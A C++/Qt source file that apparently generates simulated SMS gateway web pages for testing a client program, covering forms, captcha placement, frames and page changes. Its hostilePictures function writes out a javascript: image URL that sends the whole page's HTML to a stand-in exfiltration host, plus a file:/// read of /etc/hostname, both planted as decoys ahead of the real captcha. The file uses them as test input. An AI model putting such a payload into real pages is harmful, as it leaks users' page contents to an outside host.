/*
 * Builds the simulated gateway pages as HTML text from a site's table entry. Head and banner are
 * shared pieces. The form comes from the site's template, with %CAPTCHA% and %OPTIONS% filled in,
 * and a PageChange edits either the form or the whole page. The start page, frame pages, moved
 * notice and answer page are each assembled by joining these pieces and closing body and html.
 */
#include "gatesim/gatewaypages.h"

#include "gatesim/gatewaysites.h"

#include <QRegularExpression>
#include <QStringList>

namespace {

QString head(const GatewaySite& site)
{
    // The title is HTML-escaped, while the colour is placed raw into the style sheet.
    QString html =
        QStringLiteral(
            "<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01 Transitional//EN\">\n"
            "<html>\n<head>\n"
            "<meta http-equiv=\"Content-Type\" content=\"text/html; charset=windows-1251\">\n"
            "<title>%1</title>\n"
            "<style type=\"text/css\">body{font:13px Arial,sans-serif;margin:12px}"
            " label{display:block;margin-top:6px} .top{border-bottom:3px solid "
            "%2;padding-bottom:4px}"
            "</style>\n")
            .arg(QString::fromUtf16(site.title).toHtmlEscaped(), QString::fromUtf16(site.colour));
    const QString script = QString::fromUtf16(site.script);
    // The site's script is inserted unescaped, and only when the site has one.
    if (!script.isEmpty())
        html += QStringLiteral("<script type=\"text/javascript\">\n%1\n</script>\n").arg(script);
    return html + QStringLiteral("</head>\n<body>\n");
}

// Pictures that an attacker on the way to the user could put in front of the captcha.
QString hostilePictures(const GatewaySite& site)
{
    // Both addresses carry the captcha pattern after a '?' or a '//', so a search for the pattern
    // meets them before the real captcha; the pattern is HTML-escaped for the attribute.
    const QString pattern = site.gateway().captchaPattern().toHtmlEscaped();
    return QStringLiteral("<img src=\"file:///etc/hostname?%1\" alt=\"\">\n"
                          "<img src=\"javascript:location.href='http://%2/?d='+"
                          "encodeURIComponent(document.documentElement.outerHTML)//%1\" "
                          "alt=\"\">\n")
        .arg(pattern, QString::fromUtf16(ExfilHost));
}

QString banner(const GatewaySite& site)
{
    return QStringLiteral("<div class=\"top\"><img src=\"%1\" width=\"88\" height=\"31\" alt=\"\">"
                          " <img src=\"%2\" width=\"60\" height=\"31\" alt=\"\">"
                          " <a href=\"%3\">Главная</a>"
                          " <input type=\"text\" class=\"search\" name=\"q\" size=\"16\"></div>\n"
                          "<h1>%4</h1>\n")
        .arg(QString::fromUtf16(LogoPath), QString::fromUtf16(site.decoySrc),
             site.gateway().startPage(), QString::fromUtf16(site.title).toHtmlEscaped());
}

// The prefix list's options: the gateway's number codes (for a "first 2" test, its two-digit
// codes), each behind the site's prefix lead, so the values the program writes are all there.
QString prefixOptions(const GatewaySite& site)
{
    // A null prefixLead means the site has no prefix list, so %OPTIONS% becomes empty; an empty
    // but non-null lead still yields options.
    if (!site.prefixLead)
        return {};
    const Gateway& gateway = site.gateway();
    QString options;
    // The test argument is split on '.'; for First2FoundIn only the first two characters of each
    // entry are kept. For example, entry "9161" with lead "7" gives value "791" and text "91".
    for (const QString& entry : gateway.numberTestArgument.split(u'.')) {
        const QString code =
            gateway.numberTest == NumberTest::First2FoundIn ? entry.left(2) : entry;
        options += QStringLiteral("<option value=\"%1%2\">%2</option>")
                       .arg(QString::fromUtf16(site.prefixLead), code);
    }
    return options;
}

// The line of the form that carries the field posted as `name`; every form has one field a line.
qsizetype fieldLine(const QStringList& lines, const char16_t* name)
{
    // Lines are matched on the exact name attribute; -1 is returned when no line carries it.
    const QString attribute = QStringLiteral("name=\"%1\"").arg(QString::fromUtf16(name));
    for (qsizetype i = 0; i < lines.size(); ++i)
        if (lines[i].contains(attribute))
            return i;
    return -1;
}

QString formHtml(const GatewaySite& site, std::optional<PageChange> change)
{
    QStringList lines = QString::fromUtf16(site.form).split(u'\n');
    if (change == PageChange::Renamed) {
        // Renamed strips every class attribute from the code field's line, then gives its input
        // the class "captcha".
        static const QRegularExpression classAttribute(QStringLiteral(" class=\"[^\"]*\""));
        QString& code = lines[fieldLine(lines, site.codeName)];
        code.remove(classAttribute);
        code.replace(QStringLiteral("<input "), QStringLiteral("<input class=\"captcha\" "));
    } else if (change == PageChange::Removed) {
        // Removed deletes the phone field's whole line, and the other lines keep their order.
        lines.removeAt(fieldLine(lines, site.phoneName));
    }
    QString form = lines.join(u'\n');
    // Placeholders are filled after the line edits; under Captcha the picture points at
    // MovedCaptchaPath, which the handler serves only under that change.
    form.replace(QStringLiteral("%CAPTCHA%"), change == PageChange::Captcha
                                                  ? QString::fromUtf16(MovedCaptchaPath)
                                                  : QString::fromUtf16(site.captchaSrc));
    form.replace(QStringLiteral("%OPTIONS%"), prefixOptions(site));
    return QStringLiteral("<form name=\"smsForm\" method=\"post\" action=\"%1\">\n%2\n</form>\n")
        .arg(QString::fromUtf16(site.answerPath), form);
}

} // namespace

QString framePath(int n)
{
    return QStringLiteral("/frames/%1.html").arg(n);
}

QString startPageHtml(const GatewaySite& site, bool framed, std::optional<PageChange> change)
{
    // InFrame replaces the form with an iframe of FormFramePath, and Hostile puts its pictures
    // between the banner and the form.
    const QString form =
        change == PageChange::InFrame
            ? QStringLiteral("<iframe src=\"%1\" width=\"480\" height=\"360\"></iframe>\n")
                  .arg(QString::fromUtf16(FormFramePath))
            : formHtml(site, change);
    QString html =
        head(site) + banner(site) +
        (change == PageChange::Hostile ? hostilePictures(site) : QString()) + form +
        QStringLiteral("<p>Бесплатная отправка коротких сообщений абонентам сети.</p>\n");
    if (framed)
        for (int n = 1; n <= FrameCount; ++n)
            html += QStringLiteral("<iframe src=\"%1\" width=\"240\" height=\"60\"></iframe>\n")
                        .arg(framePath(n));
    return html + QStringLiteral("</body>\n</html>\n");
}

QString framePageHtml(const GatewaySite& site, int n)
{
    const QStringList texts{QStringLiteral("Новости оператора"), QStringLiteral("Тарифы и услуги")};
    // value(n - 1) gives an empty paragraph for n outside 1..2 rather than failing.
    return head(site) + QStringLiteral("<p>%1</p>\n</body>\n</html>\n").arg(texts.value(n - 1));
}

QString formFrameHtml(const GatewaySite& site)
{
    // The frame builds the form as InFrame, which formHtml does not alter, so the frame holds the
    // site's plain form.
    return head(site) + formHtml(site, PageChange::InFrame) + QStringLiteral("</body>\n</html>\n");
}

QString movedPageHtml(const GatewaySite& site)
{
    return head(site) + banner(site) +
           QStringLiteral("<p>Отправка SMS с сайта перенесена <a href=\"%1\">на новую "
                          "страницу</a>.</p>\n</body>\n</html>\n")
               .arg(QString::fromUtf16(MovedFormPath));
}

QString answerPageHtml(const GatewaySite& site, const QString& sentence)
{
    // The sentence is escaped, and the link leads back to the gateway's start page.
    return head(site) + banner(site) +
           QStringLiteral(
               "<p class=\"result\">%1</p>\n<p><a href=\"%2\">Вернуться к форме</a></p>\n"
               "</body>\n</html>\n")
               .arg(sentence.toHtmlEscaped(), site.gateway().startPage());
}
